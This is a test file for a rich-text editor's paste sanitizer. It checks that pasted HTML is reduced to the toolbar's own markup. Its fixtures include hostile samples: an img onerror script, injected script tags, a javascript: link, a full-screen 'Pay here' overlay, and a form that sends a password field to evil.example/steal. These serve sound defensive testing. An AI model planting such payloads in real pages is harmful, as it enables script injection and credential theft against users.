import { editorMarkup, pastedMarkup, textMarkup } from './editorMarkup';

// What a paste from another page or app carries, and what the editor takes in.
test.each([
  [
    'a frame to another site',
    '<p>Hi</p><iframe src="https://evil.example/"></iframe>',
    '<div>Hi</div>',
  ],
  [
    'a fixed overlay',
    '<div style="position:fixed;inset:0;z-index:99999;background:red">Pay here</div>',
    '<div>Pay here</div>',
  ],
  [
    'a form with a field',
    '<form action="https://evil.example/steal"><input name="password">Sign in<button>Go</button></form>',
    'Sign inGo',
  ],
  ['a picture that runs a script', 'a<img src="x" onerror="alert(1)">b', 'ab'],
  [
    'a script and a style sheet',
    '<script>alert(1)</script><style>*{display:none}</style>kept',
    'kept',
  ],
  ['styled bold', '<b style="color:red" class="x" onclick="alert(1)">bold</b>', '<b>bold</b>'],
  ['a link', 'see <a href="javascript:alert(1)">this</a>', 'see this'],
  [
    'word-processor markup',
    '<html><head><meta charset="utf-8"><title>Doc</title></head><body><!--StartFragment--><p class="MsoNormal"><strong>Big</strong> and <em>slanted</em> <u>lined</u></p><!--EndFragment--></body></html>',
    '<div><b>Big</b> and <i>slanted</i> <u>lined</u></div>',
  ],
  [
    'lists and headings',
    '<h1 id="t">Title</h1><h2>Sub</h2><ol start="3"><li>one</li><li>two</li></ol><ul><li>dot</li></ul>',
    '<h1>Title</h1><div>Sub</div><ol><li>one</li><li>two</li></ol><ul><li>dot</li></ul>',
  ],
  [
    'layout whitespace between blocks',
    '<ul>\n  <li>one</li>\n  <li>two  three</li>\n</ul>\n<p>\n  next\n</p>',
    '<ul><li>one</li><li>two three</li></ul><div> next </div>',
  ],
  [
    'text that looks like markup',
    '&lt;iframe src=x&gt; &amp; more',
    '&lt;iframe src=x&gt; &amp; more',
  ],
])('pasted %s keeps only the toolbar’s markup', (_what, html, expected) => {
  expect(pastedMarkup(html, 'the plain text')).toBe(expected);
});

test('a paste without HTML goes in as its text, lines kept and nothing read as markup', () => {
  expect(pastedMarkup('', 'one <b>\r\ntwo & three\nfour')).toBe(
    'one &lt;b&gt;<br>two &amp; three<br>four',
  );
  expect(textMarkup('')).toBe('');
});

test('the editor’s own markup comes back as it was, spaces and all', () => {
  const own =
    '<div>Make it  <b>brighter</b> and <i><u>warm</u></i></div><h1>Sky</h1><ul><li>one</li></ul><ol><li>x</li></ol><div><br></div>';
  expect(editorMarkup(own)).toBe(own);
});

test('what Chromium’s own editing leaves behind is stripped to its text', () => {
  expect(editorMarkup('<div>a<span style="font-size: 18px;">b</span></div>')).toBe('<div>ab</div>');
});
